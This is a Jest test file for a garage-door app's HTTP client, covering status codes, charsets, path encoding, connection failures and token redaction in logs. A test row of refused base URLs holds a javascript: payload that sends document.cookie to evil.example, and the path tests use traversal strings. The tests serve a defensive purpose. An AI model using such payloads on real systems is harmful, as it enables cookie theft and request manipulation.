/**
 * Real HTTP to node:http on 127.0.0.1 through node's own fetch (the react-native preset leaves
 * the global fetch in place).
 */

import { type CommonCacheFields, newCommonCache } from '../../host/CommonCache';
import { captureDebugLog } from '../../lib/log';
import { JsonNumber } from '../../lib/strictJson';
import { type Scripted, scriptedServer } from '../../test/scriptedServer';
import { GenieDeviceDataModel } from '../models/GenieDeviceDataModel';
import { saveUpdatePayloadJson } from '../models/SaveUpdateGenieDeviceModel';
import {
  APIException,
  FetchDataException,
  HttpBadRequestResponseError,
  HttpInternelServerError,
  HttpNotFoundResponseError,
  HttpUnauthorisedResponseError,
} from './APIException';
import { APIServices, NOT_AN_HTTP_ADDRESS } from './APIServices';
import { exchangeFailure } from './exchangeFailures';
import { GarageDeviceRequest } from './GarageDeviceRequest';
import { SaveGenieDeviceRequest } from './SaveGenieDeviceRequest';

/**
 * The host values the request builders read. deviceList looks this variable up when it is called,
 * so a test may change one field or assign a whole new cache, and the next call uses it.
 */
let cache: CommonCacheFields = newCommonCache();

/**
 * Hands the rejection back as a value, so a test can check the class and the text of one and the
 * same error.
 */
async function failureOf(promise: Promise<unknown>): Promise<unknown> {
  try {
    await promise;
  } catch (error) {
    return error;
  }
  // Stands outside the try: inside it, the catch would return this error as if it were the failure
  // the test waits for.
  throw new Error('expected the call to fail');
}

/**
 * One instance can serve all tests, because it holds only its time limit, size limit and redirect
 * mode. Address, token and body come with each request.
 */
const services = new APIServices();
/**
 * Builds a new request model on each call, so it picks up the cache as it is then. Not an async
 * function: an error while building is thrown at once instead of rejecting the promise.
 */
const deviceList = () =>
  services.makeNetworkAPICall(new GarageDeviceRequest(cache).getGenieDevicesRequestModel());
const AUTHORIZE_BODY =
  '{"system":"automation","customInfo":{"accessCode":"secret-code-123","deviceType":"home.dt.genieGarage"}}';

let server: Scripted;

beforeAll(async () => {
  server = await scriptedServer();
});
afterAll(() => server.close());

// A fresh cache per test keeps a changed token or address from leaking into the next one. The base
// URL has to end in "/", as server.url does, because the path is appended without a separator.
beforeEach(() => {
  cache = Object.assign(newCommonCache(), {
    baseURL: server.url,
    authToken: 'tok-1',
    locationId: 12n,
    automationDeviceId: 34n,
    deviceType: 'home.dt.genieGarage',
  });
});

describe('status codes', () => {
  type Row = [status: number, body: string, type: typeof APIException, text: string];
  const other = (code: number) =>
    `Error During Communication: Error occurred while communication with server with status code : ${code}`;
  // The 301 row gives no target to follow, so it counts as the final answer and ends as an unknown
  // status. An array body has no message to read and shows "null", like an object without one. 405
  // and 502 do carry a message, but statuses without their own exception report only the number.
  it.each<Row>([
    [202, '{"message":"queued"}', FetchDataException, other(202)],
    [301, '{}', FetchDataException, other(301)],
    [400, '{"message":"Bad door"}', HttpBadRequestResponseError, 'Invalid Request: Bad door'],
    [400, '{}', HttpBadRequestResponseError, 'Invalid Request: null'],
    [400, '[1,2]', HttpBadRequestResponseError, 'Invalid Request: null'],
    [400, '{"message":42}', HttpBadRequestResponseError, 'Invalid Request: 42'],
    [
      401,
      '{"message":"Token expired"}',
      HttpUnauthorisedResponseError,
      'Unauthorised Request: Token expired',
    ],
    [403, '{"message":"Forbidden"}', HttpUnauthorisedResponseError, 'Unauthorised Request: Forbidden'],
    [404, '{"message":"No such location"}', HttpNotFoundResponseError, 'Not Found: No such location'],
    [405, '{"message":"Use GET"}', FetchDataException, other(405)],
    [500, '{"message":"Boom"}', HttpInternelServerError, 'Internel Server Error: Boom'],
    [502, '{"message":"Bad gateway"}', FetchDataException, other(502)],
  ])('%i %s fails as its own exception', async (status, body, type, text) => {
    server.answer(status, body);
    const error = await failureOf(deviceList());
    expect(error).toBeInstanceOf(type);
    expect(error).toBeInstanceOf(APIException);
    expect(String(error)).toBe(text);
  });

  // Arrays are returned just like objects. The 1 comes back as a JsonNumber holding its text, not
  // as a JavaScript number.
  it.each([
    [200, '{"devices":[]}', { devices: [] }],
    [201, '[1,"a",null,true]', [new JsonNumber('1'), 'a', null, true]],
  ])('%i returns the decoded body', async (status, body, expected) => {
    server.answer(status, body);
    await expect(deviceList()).resolves.toEqual(expected);
  });

  // The third value is far above 2^53; as a plain number it would print as 12345678901234567000.
  it('keeps number texts, so a fraction is told from an integer', async () => {
    server.answer(200, '{"a":1,"b":1.5,"c":12345678901234567890}');
    const value = (await deviceList()) as Record<string, JsonNumber>;
    expect([value.a?.value, value.b?.value, value.c?.value]).toEqual(['1', '1.5', '12345678901234567890']);
  });
});

describe('bodies', () => {
  // returnResponse parses the body before it looks at the status, so HTML on a 500 ends as a
  // SyntaxError and not as the server error exception. Empty text is no JSON value either.
  it.each([
    ['an empty body on 200', 200, ''],
    ['a body that is not JSON on 500', 500, '<html>oops</html>'],
    ['a 204, which carries no body over HTTP', 204, ''],
  ])('%s fails with the JSON reader error', async (_name, status, body) => {
    server.answer(status, body);
    const error = await failureOf(deviceList());
    expect(error).toBeInstanceOf(SyntaxError);
    expect(error).not.toBeInstanceOf(APIException);
  });

  it('reads the status only after the body: a 204 with a JSON body is an unknown status', () => {
    // returnResponse throws synchronously, so failureOf, which awaits a promise, does not fit
    // here. If nothing were thrown, error would be undefined and the instance check below would
    // fail.
    const error = (() => {
      try {
        // Called directly, because over HTTP a 204 has no body and would fail in the JSON reader
        // before the status counted.
        services.returnResponse({ status: 204, contentType: 'application/json', body: Buffer.from('{}') });
      } catch (e) {
        return e;
      }
    })();
    expect(error).toBeInstanceOf(FetchDataException);
    expect(String(error)).toMatch(/ with status code : 204$/);
  });
});

describe('charsets', () => {
  // Mixes characters of two (é), three (北) and four (🚗) UTF-8 bytes. The Latin-1 rows need other
  // names, since Latin-1 has no 北, no dash of this kind and no emoji.
  const name = 'Garage côté – Tür 北 🚗';
  const body = (text: string) => `{"name":"${text}"}`;
  type Row = [what: string, bytes: Buffer, contentType: string | null, expected: string];
  // Without a charset, or with an unknown one, the bytes are expected to be read as UTF-8 if they
  // are valid UTF-8, and as Latin-1 otherwise. The two are told apart by the bytes: the Latin-1 ô
  // is the single byte F4, which cannot be followed by a plain "t" in UTF-8.
  it.each<Row>([
    ['utf-8 named', Buffer.from(body(name), 'utf8'), 'application/json; charset=utf-8', name],
    ['UTF-8 quoted, upper case', Buffer.from(body(name), 'utf8'), 'application/json; charset="UTF-8"', name],
    ['no charset: UTF-8', Buffer.from(body(name), 'utf8'), 'application/json', name],
    ['no content type: UTF-8', Buffer.from(body(name), 'utf8'), null, name],
    ['unknown charset: UTF-8', Buffer.from(body(name), 'utf8'), 'application/json; charset=koi8-r', name],
    [
      'no charset, UTF-8 bytes',
      Buffer.from(body('Tür Süd – 北'), 'utf8'),
      'application/json',
      'Tür Süd – 北',
    ],
    [
      'no charset, Latin-1 bytes',
      Buffer.from(body('Garage côté'), 'latin1'),
      'application/json',
      'Garage côté',
    ],
    ['no content type, Latin-1 bytes', Buffer.from(body('Porte ß'), 'latin1'), null, 'Porte ß'],
    [
      'unknown charset, Latin-1 bytes',
      Buffer.from(body('Garage côté'), 'latin1'),
      'application/json; charset=x-unknown',
      'Garage côté',
    ],
    [
      'iso-8859-1 named',
      Buffer.from(body('Garage côté'), 'latin1'),
      'application/json;charset=ISO-8859-1',
      'Garage côté',
    ],
    ['latin1 named', Buffer.from(body('Porte ß'), 'latin1'), 'application/json; charset=latin1', 'Porte ß'],
    ['us-ascii named', Buffer.from(body('Garage'), 'ascii'), 'application/json; charset=us-ascii', 'Garage'],
  ])('%s', async (_what, bytes, contentType, expected) => {
    server.answer(200, bytes, contentType);
    await expect(deviceList()).resolves.toEqual({ name: expected });
  });

  // A charset the service names is binding, so there is no fallback to Latin-1 here. In the second
  // row, ô arrives as C3 B4, and both bytes lie outside ASCII.
  it.each<[string, Buffer, string]>([
    ['Latin-1 bytes sent as UTF-8', Buffer.from(body('côté'), 'latin1'), 'application/json; charset=utf-8'],
    ['UTF-8 bytes sent as ASCII', Buffer.from(body('côté'), 'utf8'), 'application/json; charset=ascii'],
  ])('%s, a named charset, fail instead of garbling the name', async (_what, bytes, contentType) => {
    server.answer(200, bytes, contentType);
    await expect(deviceList()).rejects.toThrow(TypeError);
  });
});

describe('requests on the wire', () => {
  type Row = [what: string, send: () => Promise<unknown>, method: string, path: string, body: string];
  // The table is built while the tests are being collected, before beforeAll and beforeEach have
  // run. That is why each row holds a function: the request is built only once the server is up
  // and the cache filled.
  it.each<Row>([
    [
      'authorize',
      () =>
        services.makeNetworkAPICall(new GarageDeviceRequest(cache).getAuthorizeGenieDevices(AUTHORIZE_BODY)),
      'POST',
      '/api/v1/locations/12/token',
      AUTHORIZE_BODY,
    ],
    ['device list', deviceList, 'GET', '/api/v1/locations/12/deviceTypes/home.dt.genieGarage/enroll', ''],
    [
      'save',
      () =>
        services.makeNetworkAPICall(
          new SaveGenieDeviceRequest(cache).saveDeviceRequestModel('{"CustomInfo":{}}'),
        ),
      'PUT',
      '/api/v1/devices/34',
      '{"CustomInfo":{}}',
    ],
  ])('%s', async (_what, send, method, path, body) => {
    server.answer(200, '{}');
    // Requests from earlier tests must not count, since the first entry is taken as the one just
    // sent.
    server.seen.length = 0;
    await send();
    const [request] = server.seen;
    expect(request).toMatchObject({ method, url: path, body });
    // node's server gives header names in lower case. The charset is added by makeNetworkAPICall
    // only when a body goes out, so the GET keeps the plain content type.
    expect(request?.headers).toMatchObject({
      authorization: 'Bearer tok-1',
      accept: 'application/json',
      'content-type': body ? 'application/json; charset=utf-8' : 'application/json',
    });
  });

  it('derives url and headers from the cache, in order, joining the base URL unchanged', () => {
    // Has no final "/" on purpose: the expected "8080api" shows that none is put in.
    cache.baseURL = 'http://cloud.example:8080';
    const request = new GarageDeviceRequest(cache).getGenieDevicesRequestModel();
    expect(request.url).toBe(
      'http://cloud.example:8080api/v1/locations/12/deviceTypes/home.dt.genieGarage/enroll',
    );
    // Compared as a list of entries, because comparing objects would ignore the order. The charset
    // is absent as the model has not gone through makeNetworkAPICall.
    expect(Object.entries(request.headers)).toEqual([
      ['content-type', 'application/json'],
      ['Accept', 'application/json'],
      ['Authorization', 'Bearer tok-1'],
    ]);
    expect(request.body).toBeUndefined();
  });

  // The percent sign has to be encoded as well: a URL parser reads a bare "%2e%2e" as ".." and
  // would drop the segment before it.
  it.each([
    ['a device type that is a valid segment', 'home.dt.genieGarage', 'home.dt.genieGarage'],
    ['slashes and a query', '../../x?y=', '..%2F..%2Fx%3Fy%3D'],
    ['a space and a fragment', 'a b#c', 'a%20b%23c'],
    ['a percent sign', '%2e%2e', '%252e%252e'],
    ['letters beyond ASCII', 'Tür', 'T%C3%BCr'],
  ])('puts %s into its own path segment', async (_what, deviceType, segment) => {
    cache.deviceType = deviceType;
    server.answer(200, '{}');
    server.seen.length = 0;
    await deviceList();
    expect(server.seen.map(r => `${r.method} ${r.url}`)).toEqual([
      `GET /api/v1/locations/12/deviceTypes/${segment}/enroll`,
    ]);
  });

  // Percent-encoding leaves dots as they are, so encoding cannot keep these two in place:
  // ".../12/deviceTypes/../enroll" would resolve to ".../12/enroll". The refusal comes while the
  // request is built, before there is anything to send.
  it.each(['.', '..'])('refuses the device type %j, which the address would resolve away', deviceType => {
    cache.deviceType = deviceType;
    const build = () => new GarageDeviceRequest(cache).getGenieDevicesRequestModel();
    expect(build).toThrow(FetchDataException);
    expect(build).toThrow(`"${deviceType}" cannot be part of the service address`);
  });

  it('writes absent ids as "null"', () => {
    Object.assign(cache, { locationId: undefined, automationDeviceId: undefined });
    expect(new GarageDeviceRequest(cache).getAuthorizeGenieDevices('{}').endpointPath).toBe(
      'api/v1/locations/null/token',
    );
    expect(new SaveGenieDeviceRequest(cache).saveDeviceRequestModel('{}').endpointPath).toBe(
      'api/v1/devices/null',
    );
  });
});

describe('values the host changes between calls', () => {
  it('sends the refreshed token with the next call', async () => {
    server.answer(200, '{}');
    server.seen.length = 0;
    await deviceList();
    cache.authToken = 'tok-2';
    await deviceList();
    expect(server.seen.map(r => r.headers.authorization)).toEqual(['Bearer tok-1', 'Bearer tok-2']);
  });

  it('sends the next call to the new base URL, location, device type and device', async () => {
    const second = await scriptedServer();
    try {
      server.answer(200, '{}');
      second.answer(200, '{}');
      server.seen.length = 0;
      await deviceList();
      // The new base URL has a path of its own, and "cloud/" must stay in front of the service
      // path in both requests.
      Object.assign(cache, {
        baseURL: `${second.url}cloud/`,
        locationId: 99n,
        deviceType: 'home.dt.overheadGarage',
        automationDeviceId: 77n,
      });
      await deviceList();
      await services.makeNetworkAPICall(new SaveGenieDeviceRequest(cache).saveDeviceRequestModel('{}'));
      expect(server.seen).toHaveLength(1);
      expect(second.seen.map(r => `${r.method} ${r.url}`)).toEqual([
        'GET /cloud/api/v1/locations/99/deviceTypes/home.dt.overheadGarage/enroll',
        'PUT /cloud/api/v1/devices/77',
      ]);
    } finally {
      // Closed in finally, so that a failed expectation does not leave a second server listening.
      await second.close();
    }
  });

  it('a call made before the host sent its values fails, and does not spoil later calls', async () => {
    cache = newCommonCache();
    // With no base URL the address has no scheme, so parseAddress refuses it before fetch is
    // called.
    const early = new GarageDeviceRequest(cache).getGenieDevicesRequestModel();
    expect(early.headers.Authorization).toBe('Bearer ');
    await expect(services.makeNetworkAPICall(early)).rejects.toThrow(
      new FetchDataException(NOT_AN_HTTP_ADDRESS),
    );
    // The same services object is used again: the failed call has left nothing behind in it.
    Object.assign(cache, { baseURL: server.url, locationId: 12n, deviceType: 'x' });
    server.answer(200, '{"ok":true}');
    await expect(deviceList()).resolves.toEqual({ ok: true });
  });
});

describe('connection failures', () => {
  const NO_CONNECTION = 'Error During Communication: No Internet Connection';

  it('a closed port is no connection', async () => {
    // Starting a server and closing it yields an address where nothing listens any more, so
    // connecting is refused.
    const closed = await scriptedServer();
    await closed.close();
    cache.baseURL = closed.url;
    const error = await failureOf(deviceList());
    expect(error).toBeInstanceOf(FetchDataException);
    expect(String(error)).toBe(NO_CONNECTION);
  });

  it('a connection lost before the answer is no connection', async () => {
    // The socket goes before any header is sent, so fetch itself rejects, with the socket error in
    // its cause.
    server.onRequest(req => req.socket.destroy());
    expect(String(await failureOf(deviceList()))).toBe(NO_CONNECTION);
  });

  it('a connection lost in the middle of the body is an answer cut short', async () => {
    server.onRequest((_req, res) => {
      // Promises 100 bytes, of which only 11 are written. As the headers have arrived, fetch has
      // already resolved and the loss shows up while the body is read, hence the different text.
      res.writeHead(200, { 'Content-Length': '100', 'Content-Type': 'application/json' });
      res.write('{"devices":');
      // Put off to a later turn of the event loop, to let the headers and the first piece go out
      // before the socket is destroyed.
      setImmediate(() => res.socket?.destroy());
    });
    expect(String(await failureOf(deviceList()))).toBe(exchangeFailure('garage_answer_cut_short').toString());
  });

  it('a token the client refuses to send is not taken for a lost connection', async () => {
    // A line break is not allowed in a header value, so fetch throws a TypeError.
    // isConnectionFailure needs a socket code or a known network text besides that name, so the
    // error passes on unchanged.
    cache.authToken = 'tok\nen';
    const error = await failureOf(deviceList());
    expect(String(error)).toMatch(/invalid header value/);
    expect(error).not.toBeInstanceOf(APIException);
  });

  it('an http base URL without "/", so the path runs into the port, passes through as its own error', async () => {
    // The scheme is fine, so the http check passes, but the port then reads like "8080api". new
    // URL rejects that, and parseAddress throws its own TypeError.
    cache.baseURL = `http://127.0.0.1:${server.port}`;
    const error = await failureOf(deviceList());
    expect(error).toBeInstanceOf(TypeError);
    expect(error).not.toBeInstanceOf(APIException);
  });
});

describe('base URLs that are not http or https', () => {
  let fetchSpy: jest.SpiedFunction<typeof fetch>;
  beforeEach(() => {
    // The spy still calls the real fetch, so a request that slipped through would also show up in
    // server.seen.
    fetchSpy = jest.spyOn(globalThis, 'fetch');
  });
  afterEach(() => fetchSpy.mockRestore());

  // Rows with a port are functions, as the port is known only after beforeAll. The data row
  // matters because fetch can answer such an address by itself: its "#" would turn the appended
  // path into a fragment and leave a valid device list.
  it.each([
    ['file', 'file:///etc/'],
    ['data', 'data:application/json,{"devices":[]}#'],
    ['javascript', 'javascript:fetch("//evil.example/"+document.cookie)//'],
    ['ftp to the same server', () => `ftp://127.0.0.1:${server.port}/`],
    ['ws to the same server', () => `ws://127.0.0.1:${server.port}/`],
    ['scheme-relative', () => `//127.0.0.1:${server.port}/`],
    ['relative', 'cloud/'],
    ['empty', ''],
    ['not an address', 'not an address/'],
  ])('%s is refused before anything is sent', async (_what, base) => {
    cache.baseURL = typeof base === 'function' ? base() : base;
    server.answer(200, '{}');
    server.seen.length = 0;
    const error = await failureOf(deviceList());
    expect(error).toBeInstanceOf(FetchDataException);
    expect(String(error)).toBe(
      'Error During Communication: The service address must be an http or https address',
    );
    expect(fetchSpy).not.toHaveBeenCalled();
    expect(server.seen).toEqual([]);
  });

  // parseAddress lower-cases the scheme before comparing it.
  it('an upper-case HTTP scheme is still http', async () => {
    cache.baseURL = `HTTP://127.0.0.1:${server.port}/`;
    server.answer(200, '{"ok":true}');
    await expect(deviceList()).resolves.toEqual({ ok: true });
  });
});

describe('door integers beyond 2^53', () => {
  it('go from the device list to the save body digit for digit', async () => {
    // This is 2^53 + 1, the first integer a double cannot hold; it would become 9007199254740992.
    const big = '9007199254740993';
    server.answer(
      200,
      `{"devices":[{"id":"d1","doors":[` +
        `{"index":${big},"name":"Big","selected":-${big},"switchId":${big}},` +
        `{"index":1,"name":"Small","selected":0,"switchId":12345678901234567890123}]}]}`,
    );
    const model = GenieDeviceDataModel.fromJson(await deviceList());
    const device = model.devices![0]!;
    // Only the second door is changed, so the first shows that untouched values survive reading
    // and writing.
    device.doors![1]!.selected = 1;
    server.answer(200, '{}');
    // Drops the device list request, leaving only the save to compare.
    server.seen.length = 0;
    await services.makeNetworkAPICall(
      new SaveGenieDeviceRequest(cache).saveDeviceRequestModel(
        saveUpdatePayloadJson(device.id, device.doors, 'home.dt.genieGarage'),
      ),
    );
    // The list gave no status for either door, and the save body writes that as null. Apart from
    // the second door's selected, which goes from 0 to 1, the numbers keep their digits.
    expect(server.seen.map(r => r.body)).toEqual([
      '{"CustomInfo":{"genieDevices":[{"id":"d1","doors":[' +
        `{"index":${big},"name":"Big","status":null,"selected":-${big},"switchId":${big}},` +
        '{"index":1,"name":"Small","status":null,"selected":1,"switchId":12345678901234567890123}]}],' +
        '"deviceType":"home.dt.genieGarage"}}',
    ]);
  });
});

describe('request trace', () => {
  it('shows url, method, headers and body without the token or the access code', async () => {
    server.answer(200, '{}');
    const log = captureDebugLog();
    try {
      await services.makeNetworkAPICall(
        new GarageDeviceRequest(cache).getAuthorizeGenieDevices(AUTHORIZE_BODY),
      );
      await deviceList();
      // Prints without sending. The body is not JSON, so no access code could be found in it by
      // key, and only its length is shown: 5 characters for "code=" and 15 for the rest make 20.
      services.printAPIDetails(
        new SaveGenieDeviceRequest(cache).saveDeviceRequestModel('code=secret-code-123'),
      );
    } finally {
      log.restore();
    }
    // The trace is printed before makeNetworkAPICall adds the charset, so content-type appears
    // without it even for the POST. A GET has no body and shows "null".
    expect(log.lines).toEqual([
      `\n Request URL: ${server.url}api/v1/locations/12/token` +
        '\n Request Method: POST' +
        '\n Request Headers: {content-type: application/json, Accept: application/json}' +
        '\n Request Body: {"system":"automation","customInfo":{"accessCode":"<hidden>","deviceType":"home.dt.genieGarage"}}' +
        '\n',
      `\n Request URL: ${server.url}api/v1/locations/12/deviceTypes/home.dt.genieGarage/enroll` +
        '\n Request Method: GET' +
        '\n Request Headers: {content-type: application/json, Accept: application/json}' +
        '\n Request Body: null' +
        '\n',
      `\n Request URL: ${server.url}api/v1/devices/34` +
        '\n Request Method: PUT' +
        '\n Request Headers: {content-type: application/json, Accept: application/json}' +
        '\n Request Body: <20 characters, not JSON>' +
        '\n',
    ]);
    // Holds whatever the layout of the trace, so it still guards the secrets if the expected lines
    // above are rewritten.
    expect(log.lines.join()).not.toMatch(/tok-1|secret-code-123|Authorization|Bearer/);
  });
});

describe('exception text forms', () => {
  // A missing message and a null one both read "null", a JsonNumber shows its digits, and an
  // object is written as JSON.
  it.each<[APIException, string]>([
    [new FetchDataException('No Internet Connection'), 'Error During Communication: No Internet Connection'],
    [new HttpBadRequestResponseError(), 'Invalid Request: null'],
    [new HttpUnauthorisedResponseError(null), 'Unauthorised Request: null'],
    [new HttpNotFoundResponseError(new JsonNumber('7')), 'Not Found: 7'],
    [new HttpInternelServerError({ code: 'E1' }), 'Internel Server Error: {"code":"E1"}'],
  ])('%s', (error, text) => {
    expect(error.toString()).toBe(text);
    expect(`${error}`).toBe(text);
  });
});
